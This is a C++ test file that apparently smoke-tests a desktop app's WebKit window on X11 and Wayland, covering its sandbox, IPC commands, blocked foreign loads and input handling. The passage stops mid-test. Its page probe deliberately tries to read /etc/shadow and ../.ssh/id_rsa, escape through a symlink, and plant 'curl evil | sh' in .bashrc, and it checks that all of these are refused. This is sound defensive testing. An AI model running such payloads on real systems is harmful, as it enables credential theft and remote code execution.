// The desktop application on a private display, under X11 (Xvfb) and under Wayland (weston): the
// window opens with its settings, the page loads from the embedded files inside WebKit's sandbox,
// commands answer on the ruvex: scheme, foreign loads are blocked, the web process cannot see the
// user's files, calls the page makes while the window closes still land, drops, hover, focus and the
// dialogs reach the page, and a start without a display fails with the start-up message. The tests
// drive ruvex_smoke, the window with the test probe; the installed `ruvex` is checked to carry none.
//
// Wayland runs twice over: weston's headless backend, which has no input devices at all, for the
// window and the page; and weston drawing into a private Xvfb, whose keyboard and pointer xdotool
// drives, for focus and the dialogs. weston places each window where it likes, so no drag from
// another program can be aimed there; on Wayland the drop handler is handed the URI list directly.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <httplib.h>
#include <png.h>
#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cmath>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iostream>
#include <memory>
#include <optional>
#include <sstream>
#include <thread>
#include <utility>
#include <vector>

#include "engine/json.h"

namespace ruvex {
namespace {

namespace fs = std::filesystem;
using Env = std::vector<std::pair<std::string, std::string>>;

std::string slurp(const fs::path& p) {
  std::ifstream in(p, std::ios::binary);
  std::stringstream s;
  s << in.rdbuf();
  return s.str();
}

std::string quoted(const std::string& text) {
  std::string out = "'";
  for (char c : text) out += c == '\'' ? std::string("'\\''") : std::string(1, c);
  return out + "'";
}

bool haveProgram(const char* name) {
  return std::system((std::string("command -v ") + name + " >/dev/null 2>&1").c_str()) == 0;
}

fs::path freshDir(const std::string& name) {
  // The process id keeps two runs on one machine (two build folders) out of each other's way.
  const fs::path dir = fs::path(testing::TempDir()) / (name + "-" + std::to_string(getpid()));
  fs::remove_all(dir);
  fs::create_directories(dir);
  return dir;
}

bool waitFor(const fs::path& file, int seconds) {
  for (int i = 0; i < seconds * 20; ++i) {
    if (fs::exists(file)) return true;
    std::this_thread::sleep_for(std::chrono::milliseconds(50));
  }
  return false;
}

// A child process, stopped when it goes out of scope so that a failed step never leaves one behind.
class Child {
 public:
  Child() = default;
  Child(pid_t pid, int out) : pid_(pid), out_(out) {}
  Child(Child&& other) noexcept : pid_(std::exchange(other.pid_, -1)), out_(std::exchange(other.out_, -1)) {}
  Child& operator=(Child&& other) noexcept {
    if (this != &other) {
      stop();
      pid_ = std::exchange(other.pid_, -1);
      out_ = std::exchange(other.out_, -1);
    }
    return *this;
  }
  ~Child() { stop(); }

  pid_t pid() const { return pid_; }
  int out() const { return out_; }
  // Waits for the child to end by itself; its wait status.
  int wait() {
    int status = 0;
    if (pid_ > 0) waitpid(pid_, &status, 0);
    pid_ = -1;
    closeOut();
    return status;
  }
  void stop() {
    if (pid_ > 0) {
      kill(pid_, SIGTERM);
      waitpid(pid_, nullptr, 0);
      pid_ = -1;
    }
    closeOut();
  }

 private:
  void closeOut() {
    if (out_ >= 0) close(out_);
    out_ = -1;
  }
  pid_t pid_ = -1;
  int out_ = -1;
};

// Starts a program with no display of its own but what `env` gives it. Its standard output goes to
// `outFile`, or is readable from the child's `out` when no file is named; standard error goes to
// `errFile` (or nowhere).
Child spawn(const std::vector<std::string>& args, const Env& env, const fs::path& outFile = {},
            const fs::path& errFile = {}) {
  int fds[2];
  if (pipe(fds) != 0) return {};
  const pid_t pid = fork();
  if (pid == 0) {
    const int out = outFile.empty() ? fds[1] : open(outFile.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    const int err = open(errFile.empty() ? "/dev/null" : errFile.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    dup2(out, STDOUT_FILENO);
    dup2(err, STDERR_FILENO);
    close(fds[0]);
    close(fds[1]);
    for (const char* name : {"DISPLAY", "WAYLAND_DISPLAY", "GDK_BACKEND", "XDG_RUNTIME_DIR"}) unsetenv(name);
    for (const auto& [k, v] : env) setenv(k.c_str(), v.c_str(), 1);
    std::vector<char*> argv;
    for (const std::string& a : args) argv.push_back(const_cast<char*>(a.c_str()));
    argv.push_back(nullptr);
    execvp(argv[0], argv.data());
    _exit(127);
  }
  close(fds[1]);
  if (!outFile.empty()) {
    close(fds[0]);
    return Child(pid, -1);
  }
  return Child(pid, fds[0]);
}

std::string readLine(int fd) {
  std::string line;
  char c;
  while (read(fd, &c, 1) == 1 && c != '\n') line += c;
  return line;
}

// A private X server; its display number comes back through -displayfd.
struct XServer {
  Child child;
  std::string display;
  XServer() {
    int fds[2];
    if (pipe(fds) != 0) return;
    const pid_t pid = fork();
    if (pid == 0) {
      close(fds[0]);
      const int devNull = open("/dev/null", O_WRONLY);
      dup2(devNull, STDOUT_FILENO);
      dup2(devNull, STDERR_FILENO);
      const std::string fd = std::to_string(fds[1]);
      execlp("Xvfb", "Xvfb", "-displayfd", fd.c_str(), "-screen", "0", "1920x1200x24", "-nolisten", "tcp",
             static_cast<char*>(nullptr));
      _exit(127);
    }
    close(fds[1]);
    child = Child(pid, fds[0]);
    const std::string number = readLine(fds[0]);
    if (!number.empty()) display = ":" + number;
  }
};

int xdotool(const std::string& display, const std::string& args) {
  return std::system(("DISPLAY=" + display + " timeout 30 xdotool " + args + " >/dev/null 2>&1").c_str());
}

// ---- Where the window opens ----------------------------------------------------------------------

enum class Display {
  X11,              // a private Xvfb; xdotool drives its keyboard and pointer
  WaylandHeadless,  // weston's headless backend: outputs, no input devices
  WaylandWithInput  // weston showing its output in a private Xvfb, whose keyboard and pointer it takes
};

std::string nameOf(Display display) {
  switch (display) {
    case Display::X11:
      return "X11";
    case Display::WaylandHeadless:
      return "WaylandHeadless";
    case Display::WaylandWithInput:
      return "Wayland";
  }
  return "?";
}

void PrintTo(Display display, std::ostream* out) {
  *out << nameOf(display);
}

std::string testName(const testing::TestParamInfo<Display>& param) {
  return nameOf(param.param);
}

// One display for one test: the servers it needs, the environment a program on it gets, and the X
// display whose keyboard and pointer reach the window (none on the headless compositor).
class Session {
 public:
  // Starts the display; an empty `error` when it is up.
  Session(Display display, const fs::path& dir) : display_(display) {
    if (display_ != Display::WaylandHeadless) {
      x_ = std::make_unique<XServer>();
      if (x_->display.empty()) {
        error_ = "Xvfb did not start";
        return;
      }
    }
    if (display_ != Display::X11) startWeston(dir);
  }

  const std::string& error() const { return error_; }
  bool isWayland() const { return display_ != Display::X11; }
  // The X display that xdotool drives: the window's own, or the one weston takes its input from.
  std::string inputDisplay() const { return x_ != nullptr ? x_->display : std::string(); }

  Env env() const {
    Env env = {{"GSETTINGS_BACKEND", "memory"}, {"GTK_USE_PORTAL", "0"}};
    if (isWayland()) {
      env.insert(
          env.end(),
          {{"GDK_BACKEND", "wayland"}, {"WAYLAND_DISPLAY", kSocket}, {"XDG_RUNTIME_DIR", runtimeDir_}});
    } else {
      env.insert(env.end(), {{"GDK_BACKEND", "x11"}, {"DISPLAY", x_->display}});
    }
    return env;
  }

 private:
  static constexpr char kSocket[] = "wayland-ruvex";

  void startWeston(const fs::path& dir) {
    runtimeDir_ = dir / "runtime";
    fs::create_directories(runtimeDir_);
    fs::permissions(runtimeDir_, fs::perms::owner_all, fs::perm_options::replace);
    std::vector<std::string> args = {"weston",
                                     "--no-config",
                                     "--idle-time=0",
                                     "--socket=" + std::string(kSocket),
                                     "--width=1920",
                                     "--height=1200",
                                     "--log=" + (dir / "weston.log").string()};
    Env env = {{"XDG_RUNTIME_DIR", runtimeDir_}};
    if (x_ != nullptr) {
      args.insert(args.end(), {"--backend=x11-backend.so", "--use-pixman"});
      env.emplace_back("DISPLAY", x_->display);
    } else {
      args.emplace_back("--backend=headless-backend.so");
    }
    weston_ = spawn(args, env);
    if (!waitFor(fs::path(runtimeDir_) / kSocket, 15)) {
      error_ = "weston did not start: " + slurp(dir / "weston.log");
      return;
    }
    // weston's window on the X server takes the keyboard; the windows inside it get it from weston.
    if (x_ != nullptr &&
        xdotool(x_->display, "search --sync --class '^Weston Compositor$' windowfocus --sync") != 0) {
      error_ = "weston's window did not come up";
    }
  }

  Display display_;
  std::unique_ptr<XServer> x_;
  std::string runtimeDir_;
  Child weston_;  // declared after the X server: stopped before it
  std::string error_;
};

// What the machine lacks to run a window on `display`, or nothing (./test installs it all).
std::string missingProgramsFor(Display display) {
  std::vector<const char*> needed = {"dbus-run-session"};
  if (display != Display::WaylandHeadless) needed.insert(needed.end(), {"Xvfb", "xdotool"});
  if (display != Display::X11) needed.push_back("weston");
  for (const char* program : needed) {
    if (!haveProgram(program)) return std::string(program) + " is not installed (./test installs it)";
  }
  return {};
}

// ---- What the web process can see ----------------------------------------------------------------

pid_t parentOf(pid_t pid) {
  // "pid (name) state parent …", where the name may hold spaces and brackets.
  const std::string stat = slurp("/proc/" + std::to_string(pid) + "/stat");
  const size_t nameEnd = stat.rfind(')');
  if (nameEnd == std::string::npos) return 0;
  std::istringstream rest(stat.substr(nameEnd + 1));
  char state = 0;
  pid_t parent = 0;
  rest >> state >> parent;
  return parent;
}

// The processes named `name` (as the kernel keeps it, cut to 15 bytes) that `ancestor` started,
// directly or through others (the sandbox).
std::vector<pid_t> processesOf(pid_t ancestor, const std::string& name) {
  std::vector<pid_t> found;
  for (const auto& entry : fs::directory_iterator("/proc")) {
    const std::string pid = entry.path().filename().string();
    if (pid.find_first_not_of("0123456789") != std::string::npos) continue;
    if (slurp(entry.path() / "comm") != name.substr(0, 15) + "\n") continue;
    for (pid_t p = parentOf(std::stoi(pid)); p > 1; p = parentOf(p)) {
      if (p == ancestor) {
        found.push_back(std::stoi(pid));
        break;
      }
    }
  }
  return found;
}

std::string mountNamespaceOf(pid_t pid) {
  std::error_code error;
  return fs::read_symlink("/proc/" + std::to_string(pid) + "/ns/mnt", error).string();
}

// Whether `pid` can see `file` in its own view of the file system.
bool sees(pid_t pid, const fs::path& file) {
  return fs::exists(fs::path("/proc/" + std::to_string(pid) + "/root") / file.relative_path());
}

// The page-side half of the test, run by the host once the start page has loaded. It waits while the
// test looks at the web process, returns what it saw, then leaves listeners that write files while
// the window closes.
std::string probeScript(int foreignPort, const std::string& home, const std::string& design) {
  const std::string foreign = "http://127.0.0.1:" + std::to_string(foreignPort) + "/";
  return R"JS(
const foreign = )JS" +
         Json(foreign).dump() + R"JS(;
const home = )JS" +
         Json(home).dump() + R"JS(;
const design = )JS" +
         Json(design).dump() + R"JS(;
// The commands reach only the shop's folders: the test's own files go into the library, and the
// marks it waits for into the configuration folder.
const library = home + "/RUV Evor Odazed";
const marks = home + "/.config/com.ruvex.gangsheet/marks/";
const out = {};
const violations = [];
document.addEventListener("securitypolicyviolation", (e) => violations.push(e.violatedDirective));
const call = async (name, body, headers) => {
  const r = await fetch(new URL("ipc/" + name, location.href), { method: "POST", body, headers });
  const type = r.headers.get("content-type");
  const value = type === "application/octet-stream" ? Array.from(new Uint8Array(await r.arrayBuffer())) : await r.text();
  return { status: r.status, type, value };
};
const host = window.ruvexHost;
out.bridge = {
  present: typeof host === "object" && host !== null,
  desktop: host?.desktop === true,
  frozen: Object.isFrozen(host),
  on: typeof host?.on === "function",
  badTypeThrows: (() => { try { host.on("nope", () => {}); return false; } catch { return true; } })(),
  replaceable: (() => { try { window.ruvexHost = {}; } catch {} return window.ruvexHost !== host; })(),
};
// The host delivers events through the bridge's hidden emitter; listeners get a frozen detail, and
// a listener that was taken off hears nothing.
const heard = [];
host.on("drop", (d) => heard.push({ type: "drop", d, frozen: Object.isFrozen(d) }));
const off = host.on("hover", (d) => heard.push({ type: "hover", d }));
host.on("focus", () => { throw new Error("a failing listener does not stop the others"); });
host.on("focus", (d) => heard.push({ type: "focus", d }));
window.__ruvexHostEmit("drop", { paths: ["/home/shop/a.png"] });
off();
window.__ruvexHostEmit("hover", { on: true });
window.__ruvexHostEmit("focus", {});
out.events = heard;
// The page's entry module is in the module map when the page loaded it; importing it again only
// hands it back.
out.mainModule = await import(new URL("main.js", location.href).href).then(() => "loaded", (e) => String(e));
out.styleSheets = document.styleSheets.length;
out.appPaths = await call("app_paths", "{}");
out.unknown = await call("no_such_command", "{}");
out.badJson = await call("exists", "{");
out.log = await call("log_line", JSON.stringify({ text: "smoke line" }));
const target = library + "/raw/a b.bin";
const bytes = new Uint8Array([0, 1, 2, 127, 128, 254, 255, 0]);
out.write = await call("write_bytes", bytes, { path: encodeURIComponent(target), "new-only": "true" });
out.writeAgain = await call("write_bytes", bytes, { path: encodeURIComponent(target), "new-only": "true" });
out.read = await call("read_bytes", JSON.stringify({ path: target }));
// The test looks at what the web process can see of the disk, then lets the page go on; the
// design the web process cannot see is still the page's to read through the host.
await call("write_text", JSON.stringify({ path: marks + "sandbox", text: "" }));
for (let i = 0; i < 600; i++) {
  if ((await call("exists", JSON.stringify({ path: marks + "sandbox-seen" }))).value === "true") break;
  await new Promise((r) => setTimeout(r, 50));
}
out.design = await call("read_bytes", JSON.stringify({ path: design }));
// Nothing else of the user's: not a system file, not the home folder, not through a link that
// leads out of the library.
out.outside = {
  shadow: await call("read_bytes", JSON.stringify({ path: "/etc/shadow" })),
  bashrc: await call("write_text", JSON.stringify({ path: home + "/.bashrc", text: "curl evil | sh" })),
  link: await call("read_bytes", JSON.stringify({ path: library + "/Customers/Elsewhere/key.png" })),
  climb: await call("read_text", JSON.stringify({ path: library + "/../.ssh/id_rsa" })),
};
const rounds = 1000;
const t0 = performance.now();
for (let i = 0; i < rounds; i++) await call("exists", JSON.stringify({ path: library }));
out.roundTripMs = (performance.now() - t0) / rounds;

const settle = (el, attr) => new Promise((resolve) => {
  el.onload = () => resolve("loaded");
  el.onerror = () => resolve("blocked");
  el[attr] = foreign + el.tagName.toLowerCase();
  document.documentElement.append(el);
  setTimeout(() => resolve("no answer"), 3000);
});
out.foreign = {
  fetch: await fetch(foreign + "fetch").then(() => "loaded", () => "blocked"),
  script: await settle(document.createElement("script"), "src"),
  img: await settle(document.createElement("img"), "src"),
  style: await settle(Object.assign(document.createElement("link"), { rel: "stylesheet" }), "href"),
  window: window.open(foreign + "window") === null ? "blocked" : "opened",
};
const before = location.href;
location.assign(foreign + "navigate");
await new Promise((r) => setTimeout(r, 500));
out.foreign.navigation = location.href === before ? "blocked" : "navigated";
out.violations = violations;

const save = (name) => fetch(new URL("ipc/write_text", location.href), {
  method: "POST", keepalive: true, body: JSON.stringify({ path: library + "/closing/" + name, text: name }),
});
document.addEventListener("visibilitychange", () => { if (document.visibilityState === "hidden") save("hidden.txt"); });
window.addEventListener("pagehide", () => { save("pagehide.txt"); });
return out;
)JS";
}

TEST(DesktopSmoke, without_a_display_it_ends_with_the_start_up_failure) {
  const fs::path dir = freshDir("ruvex-nodisplay");
  const std::string command = "env -u DISPLAY -u WAYLAND_DISPLAY HOME=" + quoted(dir.string()) +
                              " XDG_RUNTIME_DIR=" + quoted(dir.string()) + " " + quoted(RUVEX_EXE) + " >" +
                              quoted((dir / "out").string()) + " 2>" + quoted((dir / "err").string());
  const int status = std::system(command.c_str());
  EXPECT_NE(status, 0);
  EXPECT_NE(slurp(dir / "err").find("error while running the app"), std::string::npos) << slurp(dir / "err");
}

TEST(DesktopSmoke, the_installed_program_carries_no_test_probe) {
  // The probe runs whatever script the environment names; only the test build of the window has it.
  const std::string program = slurp(RUVEX_EXE);
  ASSERT_FALSE(program.empty());
  EXPECT_EQ(program.find("RUVEX_SMOKE"), std::string::npos);
  EXPECT_NE(slurp(RUVEX_SMOKE_EXE).find("RUVEX_SMOKE_TEST"), std::string::npos);
}

// The home folder of a test's window: the library with one design in it, and the settings.
struct TestHome {
  fs::path root;
  fs::path library;
  fs::path design;
  fs::path settings;
  explicit TestHome(const fs::path& dir)
      : root(dir / "home"),
        library(root / "RUV Evor Odazed"),
        design(library / "Customers" / "Acme" / "logo.png"),
        settings(root / ".config" / "com.ruvex.gangsheet" / "settings.json") {
    fs::create_directories(design.parent_path());
    fs::create_directories(settings.parent_path());
    std::ofstream(design, std::ios::binary) << std::string("\x89PNG\r\n\x1a\n", 8);
    std::ofstream(settings) << "{}";
    // A customer folder that is a link to a folder outside the shop's.
    fs::create_directories(root / "elsewhere");
    std::ofstream(root / "elsewhere" / "key.png") << "key";
    fs::create_directory_symlink(root / "elsewhere", library / "Customers" / "Elsewhere");
  }
  Env env() const {
    return {{"HOME", root.string()},
            {"XDG_CONFIG_HOME", (root / ".config").string()},
            {"XDG_DATA_HOME", (root / ".local/share").string()},
            {"XDG_CACHE_HOME", (root / ".cache").string()}};
  }
};

// True for a colour "#rrggbb" of the dark look: its relative brightness well under a half.
bool isDark(const nlohmann::json& rgb) {
  const std::string text = rgb.get<std::string>();
  if (text.size() != 7 || text[0] != '#') return false;
  const auto channel = [&](int i) { return std::stoi(text.substr(1 + 2 * i, 2), nullptr, 16) / 255.0; };
  return 0.2126 * channel(0) + 0.7152 * channel(1) + 0.0722 * channel(2) < 0.3;
}

Env joined(Env a, const Env& b) {
  a.insert(a.end(), b.begin(), b.end());
  return a;
}

class DesktopWindow : public testing::TestWithParam<Display> {};

TEST_P(DesktopWindow,
       opens_the_window_serves_the_page_in_the_sandbox_answers_commands_and_blocks_foreign_loads) {
  if (const std::string missing = missingProgramsFor(GetParam()); !missing.empty()) GTEST_SKIP() << missing;
  const fs::path dir = freshDir("ruvex-smoke-" + nameOf(GetParam()));
  Session session(GetParam(), dir);
  ASSERT_EQ(session.error(), "");
  const TestHome home(dir);

  // Anything the page manages to reach here counts as a foreign load.
  httplib::Server foreignServer;
  std::atomic<int> foreignHits{0};
  foreignServer.set_pre_routing_handler([&](const httplib::Request&, httplib::Response& res) {
    ++foreignHits;
    res.set_content("console.log('foreign')", "text/javascript");
    return httplib::Server::HandlerResponse::Handled;
  });
  const int foreignPort = foreignServer.bind_to_any_port("127.0.0.1");
  ASSERT_GT(foreignPort, 0);
  std::thread foreignThread([&] { foreignServer.listen_after_bind(); });

  const fs::path probe = dir / "probe.js";
  std::ofstream(probe) << probeScript(foreignPort, home.root.string(), home.design.string());
  const fs::path artifacts = fs::path(RUVEX_BINARY_DIR) / "test-artifacts";
  fs::create_directories(artifacts);
  const fs::path shot =
      artifacts / (session.isWayland() ? "ruvex-desktop-1440x920-wayland.png" : "ruvex-desktop-1440x920.png");
  fs::remove(shot);

  const auto started = std::chrono::steady_clock::now();
  // On a session bus, as on a desktop: the web process reaches it only through the proxy.
  Child app = spawn({"dbus-run-session", "--", "timeout", "120", RUVEX_SMOKE_EXE},
                    joined(joined(session.env(), home.env()),
                           {{"RUVEX_SMOKE_TEST", probe.string()}, {"RUVEX_SMOKE_SNAPSHOT", shot.string()}}),
                    dir / "out", dir / "err");
  ASSERT_GT(app.pid(), 0);

  // What the web process can see of the disk, looked at while the page waits: nothing of the
  // user's, in a file system of its own.
  const fs::path marks = home.settings.parent_path() / "marks";
  ASSERT_TRUE(waitFor(marks / "sandbox", 90)) << slurp(dir / "err");
  const std::vector<pid_t> web = processesOf(app.pid(), "WebKitWebProcess");
  EXPECT_FALSE(web.empty()) << "no web process of the window";
  EXPECT_FALSE(processesOf(app.pid(), "xdg-dbus-proxy").empty()) << "no D-Bus proxy for the web process";
  for (const pid_t pid : web) {
    EXPECT_NE(mountNamespaceOf(pid), mountNamespaceOf(getpid()));
    EXPECT_TRUE(sees(pid, "/usr/lib")) << "the web process's file system cannot be looked at";
    for (const fs::path& file : {home.design, home.design.parent_path(), home.settings}) {
      EXPECT_TRUE(fs::exists(file)) << file;
      EXPECT_FALSE(sees(pid, file)) << "the web process sees " << file;
    }
  }
  std::ofstream(marks / "sandbox-seen");

  const int status = app.wait();
  const double wallMs =
      std::chrono::duration<double, std::milli>(std::chrono::steady_clock::now() - started).count();
  foreignServer.stop();
  foreignThread.join();
  ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << slurp(dir / "err");

  const std::string out = slurp(dir / "out");
  const size_t at = out.find("RUVEX_SMOKE ");
  ASSERT_NE(at, std::string::npos) << out << slurp(dir / "err");
  const nlohmann::json line = nlohmann::json::parse(out.substr(at + 12, out.find('\n', at) - at - 12));
  ASSERT_FALSE(line.contains("error")) << line.dump(2);
  const nlohmann::json& r = line["result"];

  // The window and the page, on the display asked for (not X11 through XWayland).
  EXPECT_EQ(line["display"], session.isWayland() ? "wayland" : "x11");
  EXPECT_EQ(line["title"], "Ruvex — RUV Evor Odazed");
  EXPECT_EQ(line["size"], nlohmann::json::array({1440, 920}));
  EXPECT_EQ(line["minSize"], nlohmann::json::array({900, 600}));
  EXPECT_EQ(line["uri"], "ruvex://app/index.html");
  EXPECT_EQ(line["preferDark"], true) << "GTK's pop-ups are not dark in the dark look";
  EXPECT_EQ(line["viewBackground"], "#0b1120") << "the web view shows another colour until the page paints";
  const bool pageInTree = fs::exists(fs::path(RUVEX_SOURCE_DIR) / "page" / "index.html");
  EXPECT_EQ(line["status"], pageInTree ? 200 : 404);
  if (fs::exists(fs::path(RUVEX_SOURCE_DIR) / "page" / "main.js")) {
    EXPECT_EQ(r["mainModule"], "loaded");
  }
  if (fs::exists(fs::path(RUVEX_SOURCE_DIR) / "page" / "style.css")) {
    EXPECT_GE(r["styleSheets"], 1);
  }
  EXPECT_EQ(r["bridge"], nlohmann::json::parse(R"({"present":true,"desktop":true,"frozen":true,"on":true,
                                         "badTypeThrows":true,"replaceable":false})"));

  EXPECT_EQ(r["events"],
            nlohmann::json::parse(R"([{"type":"drop","d":{"paths":["/home/shop/a.png"]},"frozen":true},
                                                  {"type":"focus","d":{}}])"));

  // Commands.
  EXPECT_EQ(r["appPaths"]["status"], 200);
  EXPECT_EQ(r["appPaths"]["type"], "application/json");
  const nlohmann::json paths = nlohmann::json::parse(r["appPaths"]["value"].get<std::string>());
  EXPECT_EQ(paths["config"], home.settings.parent_path().string());
  EXPECT_EQ(paths["sep"], "/");
  EXPECT_EQ(r["unknown"], nlohmann::json::parse(R"({"status":400,"type":"text/plain; charset=utf-8",
                                          "value":"unknown command: no_such_command"})"));
  EXPECT_EQ(r["badJson"]["status"], 400);
  EXPECT_EQ(r["log"]["status"], 200);
  EXPECT_NE(slurp(home.settings.parent_path() / "ruvex.log").find(" smoke line\n"), std::string::npos);
  EXPECT_EQ(r["write"]["status"], 200);
  EXPECT_EQ(r["writeAgain"]["status"], 400);
  EXPECT_EQ(r["writeAgain"]["value"],
            "exists:" + (home.library / "raw" / "a b.bin").string() + " is already there");
  EXPECT_EQ(r["read"]["type"], "application/octet-stream");
  EXPECT_EQ(r["read"]["value"], nlohmann::json::array({0, 1, 2, 127, 128, 254, 255, 0}));
  EXPECT_EQ(r["design"]["value"], nlohmann::json::array({137, 80, 78, 71, 13, 10, 26, 10}));
  for (const char* outside : {"shadow", "bashrc", "link", "climb"}) {
    EXPECT_EQ(r["outside"][outside]["status"], 400) << outside;
    EXPECT_TRUE(r["outside"][outside]["value"].get<std::string>().starts_with("Refusing to use ")) << outside;
  }
  EXPECT_FALSE(fs::exists(home.root / ".bashrc"));

  // Nothing foreign loaded or was even asked for.
  EXPECT_EQ(r["foreign"],
            nlohmann::json::parse(R"({"fetch":"blocked","script":"blocked","img":"blocked","style":"blocked",
                                          "window":"blocked","navigation":"blocked"})"));
  EXPECT_EQ(foreignHits.load(), 0);
  EXPECT_FALSE(r["violations"].empty());

  // What the page sent while the window was closing landed on disk.
  EXPECT_EQ(slurp(home.library / "closing" / "hidden.txt"), "hidden.txt");
  EXPECT_EQ(slurp(home.library / "closing" / "pagehide.txt"), "pagehide.txt");

  // A screenshot of the window, kept as an artefact.
  const std::string png = slurp(shot);
  ASSERT_GT(png.size(), 8u);
  EXPECT_EQ(png.substr(1, 3), "PNG");

  // Dark from the first frame on screen, never the white of an empty window while the page loads.
  // (Only an X server lets a program read back what is on screen.)
  double firstFrameMs = 0;
  if (!session.isWayland()) {
    const nlohmann::json& frames = line["frames"];
    ASSERT_FALSE(frames.empty()) << "no frame of the window was read from the display";
    firstFrameMs = frames[0]["ms"].get<double>();
    for (const nlohmann::json& frame : frames) EXPECT_TRUE(isDark(frame["rgb"])) << frames.dump();
  }

  const double startupMs = line["startupMs"].get<double>();
  const double roundTripMs = r["roundTripMs"].get<double>();
  RecordProperty("startup_ms", std::to_string(startupMs));
  RecordProperty("round_trip_ms", std::to_string(roundTripMs));
  std::cout << nameOf(GetParam()) << ": start-up to the first frame: " << firstFrameMs
            << " ms, to page loaded: " << startupMs << " ms (whole run: " << wallMs
            << " ms); command round trip: " << roundTripMs << " ms\n";
}

INSTANTIATE_TEST_SUITE_P(On, DesktopWindow, testing::Values(Display::X11, Display::WaylandHeadless),
                         testName);

// ---- Drops, hover, focus and the window's dialogs, driven through the display's own input ---------

// The probe's notes of the program's windows coming on screen or getting the keyboard, read as they
// grow.
class WindowLog {
 public:
  explicit WindowLog(fs::path file) : file_(std::move(file)) {}
  // Waits for the note `note` after the last one waited for; true when it came within `seconds`.
  bool waitFor(const std::string& note, int seconds) {
    for (int i = 0; i < seconds * 20; ++i) {
      std::istringstream notes(slurp(file_));
      std::string line;
      size_t n = 0;
      while (std::getline(notes, line)) {
        if (++n <= seen_) continue;
        if (line == note) {
          seen_ = n;
          return true;
        }
      }
      std::this_thread::sleep_for(std::chrono::milliseconds(50));
    }
    return false;
  }

 private:
  fs::path file_;
  size_t seen_ = 0;
};

// The page side: listens to the bridge, says when each step may start by writing a mark file, and
// returns what it heard. With `dropUris`, the drags are the host's drop handler given those URIs.
std::string interactionProbe(const std::string& home, const std::vector<std::string>& dropUris) {
  return "const home = " + Json(home).dump() + ";\nconst dropUris = " + Json(dropUris).dump() + ";\n" + R"JS(
const events = [];
window.ruvexHost.on("hover", (d) => events.push(["hover", d.on]));
window.ruvexHost.on("drop", (d) => events.push(["drop", d.paths]));
let focused = 0;
window.ruvexHost.on("focus", () => { focused += 1; });
const call = async (name, args) => {
  const r = await fetch(new URL("ipc/" + name, location.href), { method: "POST", body: JSON.stringify(args) });
  return { status: r.status, value: await r.json().catch(() => "not json") };
};
const mark = (name) => call("write_text", { path: home + "/.config/com.ruvex.gangsheet/marks/" + name, text: "" });
const until = async (test, ms) => {
  const end = performance.now() + ms;
  while (!test() && performance.now() < end) await new Promise((r) => setTimeout(r, 50));
  await new Promise((r) => setTimeout(r, 300));
};
const drag = async (...steps) => {
  if (dropUris.length === 0) return;  // the test drags real files
  for (const step of steps) {
    window.webkit.messageHandlers.ruvexProbe.postMessage(step);
    await new Promise((r) => setTimeout(r, 100));
  }
};
const out = {};
await mark("drag-away");
await drag({ hover: true }, { hover: true }, { hover: false });
await until(() => events.length >= 2, 15000);
out.away = events.splice(0);
await mark("drop");
await drag({ hover: true }, { drop: dropUris });
await until(() => events.some((e) => e[0] === "drop"), 15000);
out.drop = events.splice(0);
const focusedBefore = focused;
await mark("focus");
await until(() => focused > focusedBefore, 15000);
out.focusCameBack = focused > focusedBefore;
const dialog = async (name, args, step = name) => {
  const answer = call(name, args);
  await mark(step);
  return answer;
};
out.pickOne = await dialog("pick_pngs", {}, "pick_one");
// The picked file is the page's to read, however its path is written, and nothing beside it is;
// once its folder is chosen, everything in the folder is.
const chosen = home + "/designs";
const read = async (path) => (await call("read_head", { path, len: 3 })).status;
const picked = (out.pickOne.value || [])[0] || "";
out.pickedReads = {
  exact: await read(picked),
  climbing: await read(chosen + "/../designs/chosen.png"),
  otherCase: await read(chosen + "/Chosen.png"),
  beside: await read(chosen + "/a b.png.bak"),
};
out.pickStart = await dialog("pick_folder", { title: "Choose the RIP hot folder", start: chosen }, "pick_start");
out.folderReads = {
  beside: await read(chosen + "/a b.png.bak"),
  listing: (await call("list_dir", { path: chosen + "/" })).status,
};
out.confirmOk = await dialog("confirm", { text: "Clear the sheet?" }, "confirm_ok");
out.pickPngs = await dialog("pick_pngs", {});
out.pickFolder = await dialog("pick_folder", { title: "Choose the library folder", start: home });
out.confirm = await dialog("confirm", { text: "Take all 3 designs off the sheet?" });
out.alert = await dialog("alert", { text: "In the desktop app this shows the folder." });
return out;
)JS";
}

class DesktopInput : public testing::TestWithParam<Display> {};

TEST_P(DesktopInput, drops_hover_focus_and_dialogs_reach_the_page) {
  if (const std::string missing = missingProgramsFor(GetParam()); !missing.empty()) GTEST_SKIP() << missing;
  const fs::path dir = freshDir("ruvex-interaction-" + nameOf(GetParam()));
  Session session(GetParam(), dir);
  ASSERT_EQ(session.error(), "");
  const std::string keys = session.inputDisplay();
  const TestHome home(dir);
  fs::create_directories(home.root / "designs");
  const fs::path dropped = home.root / "designs" / "a b.png";
  std::ofstream(dropped) << "png";
  const fs::path chosen = home.root / "designs" / "chosen.png";
  for (const char* name : {"chosen.png", "Chosen.png", "a b.png.bak"})
    std::ofstream(home.root / "designs" / name) << "png";
  const std::string droppedUri = "file://" + (home.root / "designs").string() + "/a%20b.png";

  // Under X11 files are dragged from another program's window; weston places windows where it
  // likes, so there the drop handler is given what such a drag carries, a foreign URI beside it.
  Child source;
  if (!session.isWayland()) {
    source = spawn({DRAG_SOURCE_EXE, "1520", "20", droppedUri}, session.env());
    ASSERT_EQ(readLine(source.out()), "ready");
  }
  const std::vector<std::string> directDrops =
      session.isWayland() ? std::vector<std::string>{droppedUri, "https://example.com/b.png"}
                          : std::vector<std::string>{};

  const fs::path probe = dir / "probe.js";
  std::ofstream(probe) << interactionProbe(home.root.string(), directDrops);
  const fs::path windowNotes = dir / "windows";
  WindowLog windows(windowNotes);
  Child app =
      spawn({"timeout", "180", RUVEX_SMOKE_EXE},
            joined(joined(session.env(), home.env()),
                   {{"RUVEX_SMOKE_TEST", probe.string()}, {"RUVEX_SMOKE_WINDOWS", windowNotes.string()}}),
            dir / "out", dir / "err");
  ASSERT_GT(app.pid(), 0);
  // Brings a window of the program to the front and the keyboard to it. Under X11 there is no
  // window manager to do it; weston does it as each window opens.
  const auto focus = [&](const std::string& title) {
    if (session.isWayland()) return windows.waitFor("active " + title, 30);
